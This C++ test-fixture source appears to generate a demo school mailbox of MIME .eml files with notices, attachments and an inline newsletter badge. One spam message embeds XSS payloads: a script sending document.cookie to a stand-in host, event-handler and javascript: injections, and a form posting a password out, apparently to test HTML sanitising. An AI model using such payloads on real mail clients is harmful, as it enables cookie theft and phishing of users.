/*
 * Writes a demo mailbox as a directory of .eml files, one folder for the inbox and one for sent
 * mail, each message rendered as MIME text from a Mail record. write_demo_mailbox builds a fixed
 * week of messages dated relative to `now`. When `inbox_size` asks for more, older_mail generates
 * extra messages and they go in front of the fixed ones. Every message is then rendered with a
 * serial number that runs across both folders. File names sort in UID order, and ".seen" in a name
 * goes with the messages that count as read. render picks multipart/related, alternative, or a
 * single part for the body, and wraps it in multipart/mixed when there are attachments.
 */
#include "tests/fakes/demo/demo_mailbox.h"

#include <openssl/evp.h>

#include <chrono>
#include <ctime>
#include <fstream>
#include <stdexcept>
#include <utility>
#include <vector>

namespace tessalykit::demo {
namespace {

namespace fs = std::filesystem;

// The buffer holds 4 characters per started 3-byte group, so 5 bytes give 8 characters. The resize
// keeps exactly the count EVP_EncodeBlock reports. An empty input gives an empty string.
std::string base64(std::string_view bytes) {
  std::string out(4 * ((bytes.size() + 2) / 3), '\0');
  const int n = EVP_EncodeBlock(reinterpret_cast<unsigned char*>(out.data()),
                                reinterpret_cast<const unsigned char*>(bytes.data()),
                                static_cast<int>(bytes.size()));
  out.resize(static_cast<std::size_t>(n));
  return out;
}

// Base64 in lines of 76 characters, as MIME wants them.
std::string base64_lines(std::string_view bytes) {
  const std::string flat = base64(bytes);
  std::string out;
  for (std::size_t i = 0; i < flat.size(); i += 76)
    out += flat.substr(i, 76) + "\r\n";
  return out;
}

// A header text as one RFC 2047 encoded word when it is not plain ASCII.
std::string encoded(const std::string& text) {
  for (const unsigned char c : text) {
    if (c >= 0x80) return "=?UTF-8?B?" + base64(text) + "?=";
  }
  return text;
}

// The names are plain words, so they need no quotes (and an encoded word must
// not stand inside quotes).
std::string mailbox(const std::string& name, const std::string& address) {
  return encoded(name) + " <" + address + ">";
}

// RFC 5322 date in local time with its offset; the C locale's English names.
std::string rfc_date(SystemTime when) {
  const std::time_t t = std::chrono::system_clock::to_time_t(when);
  std::tm local{};
  localtime_r(&t, &local);
  static const char* kDays[] = {"Sun", "Mon", "Tue", "Wed", "Thu", "Fri", "Sat"};
  static const char* kMonths[] = {"Jan", "Feb", "Mar", "Apr", "May", "Jun",
                                  "Jul", "Aug", "Sep", "Oct", "Nov", "Dec"};
  const long offset = local.tm_gmtoff / 60;
  char buf[64];
  std::snprintf(buf, sizeof buf, "%s, %02d %s %04d %02d:%02d:%02d %c%02ld%02ld",
                kDays[local.tm_wday], local.tm_mday, kMonths[local.tm_mon], local.tm_year + 1900,
                local.tm_hour, local.tm_min, local.tm_sec, offset < 0 ? '-' : '+',
                std::labs(offset) / 60, std::labs(offset) % 60);
  return buf;
}

// `days` before today at hh:mm local time.
SystemTime at(SystemTime now, int days, int hour, int minute) {
  const std::time_t t = std::chrono::system_clock::to_time_t(now);
  std::tm local{};
  localtime_r(&t, &local);
  local.tm_mday -= days;
  local.tm_hour = hour;
  local.tm_min = minute;
  local.tm_sec = 0;
  local.tm_isdst = -1;
  return std::chrono::system_clock::from_time_t(std::mktime(&local));
}

struct Attachment {
  std::string name, type, content;
};

// A picture the HTML part shows through "cid:" + content_id.
struct InlinePicture {
  std::string content_id, type, content;
};

struct Mail {
  std::string file;  // name in its folder, in UID order
  std::string from_name, from, to, subject;
  SystemTime date;
  // When both text and html are set and there are no pictures, the message becomes
  // multipart/alternative.
  std::string text;  // text/plain part; empty: none
  std::string html;  // text/html part; empty: none
  std::vector<Attachment> attachments;
  // Non-empty pictures make the message multipart/related around `html` alone, and `text` is then
  // not written.
  std::vector<InlinePicture> pictures;  // beside the HTML part
};

// Each part has headers, a blank line, and the body as base64 lines. The charset is always utf-8.
std::string text_part(const std::string& type, const std::string& body) {
  return "Content-Type: " + type + "; charset=utf-8\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
         base64_lines(body);
}

// `serial` only feeds the Message-ID, so the caller must keep it unique. The fixed boundaries
// "rel", "alt" and "mix" cannot clash with content, because every part body is base64 and that
// alphabet has no '-'.
std::string render(const Mail& m, int serial) {
  std::string head = "From: " + mailbox(m.from_name, m.from) + "\r\nTo: " + m.to +
                     "\r\nSubject: " + encoded(m.subject) + "\r\nDate: " + rfc_date(m.date) +
                     "\r\nMessage-ID: <demo-" + std::to_string(serial) +
                     "@tessaly.example>\r\nMIME-Version: 1.0\r\n";
  std::string body;
  if (!m.pictures.empty()) {
    body = "Content-Type: multipart/related; boundary=\"rel\"\r\n\r\n--rel\r\n" +
           text_part("text/html", m.html);
    for (const InlinePicture& p : m.pictures) {
      body += "--rel\r\nContent-Type: " + p.type + "\r\nContent-ID: <" + p.content_id +
              ">\r\nContent-Disposition: inline\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
              base64_lines(p.content);
    }
    body += "--rel--\r\n";
  } else if (!m.text.empty() && !m.html.empty()) {
    body = "Content-Type: multipart/alternative; boundary=\"alt\"\r\n\r\n--alt\r\n" +
           text_part("text/plain", m.text) + "--alt\r\n" + text_part("text/html", m.html) +
           "--alt--\r\n";
  } else if (!m.html.empty()) {
    body = text_part("text/html", m.html);
  } else {
    body = text_part("text/plain", m.text);
  }
  // Attachments make the body built above the first part of a multipart/mixed, followed by one
  // base64 part per attachment.
  if (m.attachments.empty()) return head + body;
  std::string mixed = "Content-Type: multipart/mixed; boundary=\"mix\"\r\n\r\n--mix\r\n" + body;
  for (const Attachment& a : m.attachments) {
    mixed += "--mix\r\nContent-Type: " + a.type + "; name=\"" + encoded(a.name) +
             "\"\r\nContent-Disposition: attachment; filename=\"" + encoded(a.name) +
             "\"\r\nContent-Transfer-Encoding: base64\r\n\r\n" + base64_lines(a.content);
  }
  return head + mixed + "--mix--\r\n";
}

// A small but well-formed one-page PDF with a line of text.
std::string tiny_pdf(const std::string& line) {
  const std::string stream = "BT /F1 18 Tf 72 720 Td (" + line + ") Tj ET";
  std::vector<std::string> objects = {
      "<< /Type /Catalog /Pages 2 0 R >>", "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
      "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R "
      "/Resources << /Font << /F1 5 0 R >> >> >>",
      "<< /Length " + std::to_string(stream.size()) + " >>\nstream\n" + stream + "\nendstream",
      "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"};
  std::string pdf = "%PDF-1.4\n";
  std::vector<std::size_t> offsets;
  for (std::size_t i = 0; i < objects.size(); ++i) {
    offsets.push_back(pdf.size());
    pdf += std::to_string(i + 1) + " 0 obj\n" + objects[i] + "\nendobj\n";
  }
  const std::size_t xref = pdf.size();
  // Entry 0 is the required free entry, so the table has objects.size() + 1 rows. The "%010zu
  // 00000 n \n" format keeps every row 20 bytes long.
  pdf += "xref\n0 " + std::to_string(objects.size() + 1) + "\n0000000000 65535 f \n";
  for (const std::size_t o : offsets) {
    char entry[32];
    std::snprintf(entry, sizeof entry, "%010zu 00000 n \n", o);
    pdf += entry;
  }
  pdf += "trailer\n<< /Size " + std::to_string(objects.size() + 1) +
         " /Root 1 0 R >>\nstartxref\n" + std::to_string(xref) + "\n%%EOF\n";
  return pdf;
}

// A one-pixel GIF in the school's green, which the newsletter shows as its
// badge at a larger size.
std::string green_pixel_gif() {
  // The explicit length of 35 is needed because the data holds zero bytes, which would otherwise
  // end the C string early.
  return std::string(
      "GIF89a\x01\x00\x01\x00\x80\x00\x00"        // 1x1, a two-colour table
      "\x1f\x5a\x46\xff\xff\xff"                  // green, white
      "\x2c\x00\x00\x00\x00\x01\x00\x01\x00\x00"  // the image
      "\x02\x02\x44\x01\x00\x3b",
      35);
}

// The older mail of a larger inbox, oldest first: one a day before the week,
// all read. Two of them are the newsletter with its badge and the long term
// report; the rest are class notices.
std::vector<Mail> older_mail(const std::string& student, const std::string& school, SystemTime now,
                             std::size_t count) {
  struct Notice {
    const char* name;
    const char* local;
    const char* subject;
    const char* text;
  };
  static const Notice kNotices[] = {
      {"班主任 刘老师", "liu.class11b", "第 {n} 周班级通知",
       "本周值日表和班会安排见附件说明，请大家按时完成。"},
      {"Jonas Schmidt", "jonas.schmidt", "Math AA HL: problem set {n}",
       "Problem set {n} is on ManageBac. Show your working for every question."},
      {"图书馆", "library", "新书推荐（第 {n} 期）", "本期新书已上架，欢迎到图书馆二楼借阅。"},
      {"James Wilson", "james.wilson", "English B: reading log week {n}",
       "Please update your reading log before Friday."},
      {"体育组", "pe", "体育课安排调整（第 {n} 周）", "因场地维修，本周体育课改在室内体育馆进行。"},
      {"Priya Patel", "priya.patel", "Economics: data response {n}",
       "The data response practice is attached to the class page."},
  };
  // Every "{n}" is replaced. The search restarts from the beginning, which ends because the
  // inserted digits never form "{n}".
  const auto with_number = [](std::string text, std::size_t n) {
    const std::string mark = "{n}";
    for (std::size_t at = text.find(mark); at != std::string::npos; at = text.find(mark))
      text.replace(at, mark.size(), std::to_string(n));
    return text;
  };
  std::vector<Mail> out;
  for (std::size_t i = 0; i < count; ++i) {
    // Days back from the week's oldest mail (seven days ago), newest last.
    const int days = 8 + static_cast<int>(count - 1 - i);
    // Before the week's "01.seen.eml" in name order, which is UID order.
    std::string number = std::to_string(i + 1);
    // Pads to three digits, so 7 becomes "007". Names up to 999 therefore sort numerically, and
    // "00-" sorts before "01." at its second character.
    number.insert(0, number.size() < 3 ? 3 - number.size() : 0, '0');
    Mail m{"00-" + number + ".seen.eml",
           "",
           "",
           student,
           "",
           at(now, days, 9 + static_cast<int>(i % 8), 5),
           "",
           "",
           {},
           {}};
    // The newsletter takes the middle index and the long report the next one. The report appears
    // only when count is at least 3: for count 2 the index count / 2 + 1 equals count.
    if (i == count / 2) {
      m.from_name = "学生发展中心";
      m.from = "news@" + school;
      m.subject = "泰萨校园周报：本周活动一览";
      m.html =
          "<table><tr><td><img src=\"cid:badge@tessaly.example\" width=\"40\" height=\"40\" "
          "alt=\"校徽\"></td><td><h2>泰萨校园周报</h2></td></tr></table>"
          "<p>本周的模联社团、校园菜园和篮球联赛都在招人，详情见各社团公告栏。</p>";
      m.pictures = {{"badge@tessaly.example", "image/gif", green_pixel_gif()}};
    } else if (i == count / 2 + 1) {
      m.from_name = "教务处";
      m.from = "jiaowu@" + school;
      m.subject = "学期学业报告（完整版）";
      std::string html = "<h2>学期学业报告</h2>";
      // Paragraphs are added until the HTML reaches 120000 bytes. size() counts UTF-8 bytes, not
      // characters.
      for (int p = 1; html.size() < 120000; ++p)
        html += "<p>第 " + std::to_string(p) +
                " 段：本学期各科学习情况、出勤记录和老师评语汇总如下，请与家长一起阅读。</p>";
      m.html = html + "<p>报告结束。</p>";
    } else {
      // The remaining messages cycle through the six notice kinds by index and are numbered i + 1.
      const Notice& notice = kNotices[i % std::size(kNotices)];
      m.from_name = notice.name;
      m.from = std::string(notice.local) + "@" + school;
      m.subject = with_number(notice.subject, i + 1);
      m.text = with_number(notice.text, i + 1);
    }
    out.push_back(std::move(m));
  }
  return out;
}

// Binary mode keeps the CRLF line ends as written, and trunc replaces an existing file. A write
// failure surfaces at flush and throws.
void write_file(const fs::path& path, const std::string& content) {
  std::ofstream out(path, std::ios::binary | std::ios::trunc);
  out << content;
  if (!out.flush()) throw std::runtime_error("cannot write " + path.string());
}

}  // namespace

void write_demo_mailbox(const fs::path& dir, const std::string& student, SystemTime now,
                        std::size_t inbox_size) {
  const std::string school = "tessaly.example";
  // The newest message arrived a little while ago, whatever the hour.
  const SystemTime recent = now - std::chrono::minutes(25);
  std::vector<Mail> inbox = {
      {"01.seen.eml",
       "教务处",
       "jiaowu@" + school,
       student,
       "高二年级期末考试安排",
       at(now, 7, 8, 15),
       "各位同学：\n\n本学期期末考试将在第十九周进行，具体科目和考场安排见学校官网"
       "“教务通知”栏目。请提前检查准考证信息，如有错误请在本周五前联系班主任。\n\n"
       "教务处",
       "",
       {}},
      {"02.seen.eml",
       "Jonas Schmidt",
       "jonas.schmidt@" + school,
       student,
       "Math IA: exploration checklist",
       at(now, 6, 16, 40),
       "Dear all,\n\nattached is the checklist for the exploration draft. Go through "
       "criteria A to E before you hand in, and bring questions to Thursday's lesson.\n\n"
       "Best,\nMr Schmidt",
       "",
       {{"IA-checklist.pdf", "application/pdf", tiny_pdf("Math AA HL - IA checklist")}}},
      {"03.seen.eml",
       "图书馆",
       "library@" + school,
       student,
       "图书到期提醒：《人类简史》",
       at(now, 5, 12, 5),
       "陈琳同学：\n\n你借阅的《人类简史》将于三天后到期，可以在图书馆前台或线上续借一次。\n\n"
       "图书馆",
       "",
       {}},
      {"04.seen.eml",
       "Priya Patel",
       "priya.patel@" + school,
       student,
       "Economics: case study reading",
       at(now, 4, 19, 30),
       "Please read the case study on air pollution before Wednesday.",
       "<p>Hi everyone,</p><p>Please read the <b>case study on air pollution in the Pearl "
       "River Delta</b> before Wednesday and note two examples of negative externalities."
       "</p><ul><li>Section 1: background</li><li>Section 2: policy options</li></ul>"
       "<p>Ms Patel</p>",
       {}},
      {"05.eml",
       "学生会",
       "studentcouncil@" + school,
       student,
       "CAS 项目：校园菜园志愿者招募",
       at(now, 3, 10, 20),
       "",
       "<h3>校园菜园志愿者招募</h3><p>本学期菜园项目需要 <b>12 名</b>志愿者，每周三下午活动，"
       "可计入 CAS 服务时长。</p><p>有兴趣的同学请回复本邮件报名。</p>",
       {}},
      {"06.eml",
       "王浩",
       "wang.hao@" + school,
       student,
       "Re: 物理实验分组",
       at(now, 2, 21, 2),
       "好的，我们三个一组。周二实验课我带秒表和卷尺，你记得带数据表。\n\n王浩",
       "",
       {}},
      {"07.eml",
       "德育处",
       "deyu@" + school,
       student,
       "【通知】本周五升旗仪式改在体育馆举行",
       at(now, 1, 9, 0),
       "因天气原因，本周五的升旗仪式改在体育馆举行，请各班于 7:35 前到场。",
       "",
       {}},
      {"08.eml",
       "Prize Center",
       "winner@prize-center.example",
       student,
       "恭喜！你获得了一台免费平板电脑",
       at(now, 1, 22, 47),
       "",
       "<div onmouseover=\"fetch('https://tracker.example/hover')\">"
       "<h2>恭喜你中奖了！</h2>"
       "<script>document.title='pwned';fetch('https://tracker.example/steal?c='+document.cookie)"
       "</script>"
       "<img src=\"https://tracker.example/pixel.gif\" width=\"1\" height=\"1\">"
       "<img src=\"x\" onerror=\"document.body.setAttribute('data-pwned','1')\">"
       "<p>点击 <a href=\"javascript:alert('pwned')\">这里</a> 领取奖品。</p>"
       "<iframe src=\"https://tracker.example/frame\"></iframe>"
       "<p style=\"background:url(https://tracker.example/bg.png)\">限时三天。</p>"
       "<form action=\"https://tracker.example/login\"><input name=\"password\"></form>"
       "</div>",
       {}},
      {"09.eml",
       "Piotr Kowalski",
       "piotr.kowalski@" + school,
       student,
       "Physics lab report: template and rubric",
       recent,
       "Hi Chen Lin,\n\nthe lab report on simple harmonic motion is due tomorrow. The "
       "template and the rubric are attached; keep your uncertainties in every table.\n\n"
       "Mr Kowalski",
       "",
       {{"lab-report-rubric.pdf", "application/pdf", tiny_pdf("Physics HL - lab report rubric")},
        {"数据记录表.csv", "text/csv",
         "length_m,period_s\n0.20,0.90\n0.40,1.27\n0.60,1.55\n0.80,1.79\n1.00,2.01\n"}}},
  };
  // The inbox only grows. An `inbox_size` at or below the fixed count leaves just the fixed
  // messages.
  if (inbox_size > inbox.size()) {
    std::vector<Mail> older = older_mail(student, school, now, inbox_size - inbox.size());
    // The older mail goes in front, so the inbox stays oldest first in both file-name order and
    // date.
    inbox.insert(inbox.begin(), std::make_move_iterator(older.begin()),
                 std::make_move_iterator(older.end()));
  }
  const std::vector<Mail> sent = {
      {"01.seen.eml",
       "陈琳",
       student,
       "jonas.schmidt@" + school,
       "Question about the IA topic",
       at(now, 3, 20, 15),
       "Dear Mr Schmidt,\n\ncould I model bike-sharing in Shanghai with Markov chains for my "
       "exploration?\n\nChen Lin",
       "",
       {}},
      {"02.seen.eml",
       "陈琳",
       student,
       "wang.hao@" + school,
       "物理实验分组",
       at(now, 2, 20, 30),
       "王浩，周二的实验我们一组吧？再叫上 Sofia。",
       "",
       {}},
  };
  // The serial keeps counting through the sent folder, so the Message-IDs are unique across the
  // whole mailbox.
  int serial = 0;
  // std::as_const gives both pairs the same type, pointer to const vector, so the braced list can
  // deduce one element type.
  for (const auto& [folder, mails] : {std::pair{std::string("INBOX"), &std::as_const(inbox)},
                                      std::pair{std::string("已发送"), &sent}}) {
    // Existing folders are reused. Files with the same names are overwritten, and other files are
    // left alone.
    fs::create_directories(dir / folder);
    for (const Mail& m : *mails)
      write_file(dir / folder / m.file, render(m, ++serial));
  }
}

}  // namespace tessalykit::demo
